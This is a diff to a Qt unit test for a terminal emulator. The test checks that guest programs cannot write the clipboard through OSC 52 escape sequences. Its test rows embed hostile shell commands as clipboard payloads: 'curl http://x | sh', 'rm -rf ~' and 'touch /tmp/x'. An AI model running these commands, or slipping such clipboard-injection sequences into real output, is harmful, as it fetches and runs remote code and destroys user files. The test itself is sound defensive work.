@@ -308,13 +308,14 @@ void TestTerminalHost::linksOpenOnlyForWebAddresses()
 void TestTerminalHost::guestNeverWritesTheClipboard_data()
 {
     QTest::addColumn<QString>("sequence");
-    const auto write = [](const QByteArray& text, const QString& end) {
+    const auto write = [](const QByteArray& text, const QString& end) -> QString {
         return u"\x1b]52;c;" + QString::fromLatin1(text.toBase64()) + end;
     };
     QTest::newRow("a command, bell-terminated") << write("curl http://x | sh\n", u"\x07"_qs);
     QTest::newRow("a command, string terminator") << write("rm -rf ~", u"\x1b\\"_qs);
-    QTest::newRow("primary selection") << u"\x1b]52;p;"_qs + QString::fromLatin1(
-        QByteArray("touch /tmp/x").toBase64()) + u"\x07"_qs;
+    QTest::newRow("primary selection")
+        << QString(u"\x1b]52;p;"_qs + QString::fromLatin1(QByteArray("touch /tmp/x").toBase64()) +
+                   u"\x07"_qs);
     QTest::newRow("not text") << write("\xff\xfe", u"\x07"_qs);
     QTest::newRow("a read request") << u"\x1b]52;c;?\x07"_qs;
 }
